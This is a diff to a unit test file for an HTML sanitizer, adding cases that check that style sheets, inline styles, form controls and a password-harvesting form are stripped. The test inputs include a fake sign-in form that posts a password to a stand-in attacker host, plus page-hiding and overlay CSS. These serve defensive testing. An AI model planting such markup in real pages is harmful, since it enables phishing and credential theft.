@@ -12,6 +12,15 @@ describe('HtmlSanitizerService', () => {
     ['a data: link', '<a href="data:text/html,<b>x</b>">go</a>', '<a>go</a>'],
     ['a data: frame', '<iframe src="data:text/html,x"></iframe>', ''],
     ['a data: address that is not a picture on an img', '<img src="data:text/html;base64,PGI+">', '<img>'],
+    ['a style sheet that would hide the page', 'a<style>body{display:none}</style>b', 'ab'],
+    ['a style sheet inside a picture', '<svg><style>*{display:none}</style></svg>x', '<svg></svg>x'],
+    ['an inline style', '<p style="position:fixed;inset:0">x</p>', '<p>x</p>'],
+    [
+      'a form that would post what is typed to another site',
+      '<form action="https://evil.example/"><input type="password" name="p"><button>Sign in</button></form>',
+      'Sign in',
+    ],
+    ['a text area and a select', '<textarea>t</textarea><select><option>o</option></select>', 'to'],
   ])('removes %s', (_case, markup, expected) => {
     expect(sanitize(markup)).toBe(expected);
   });
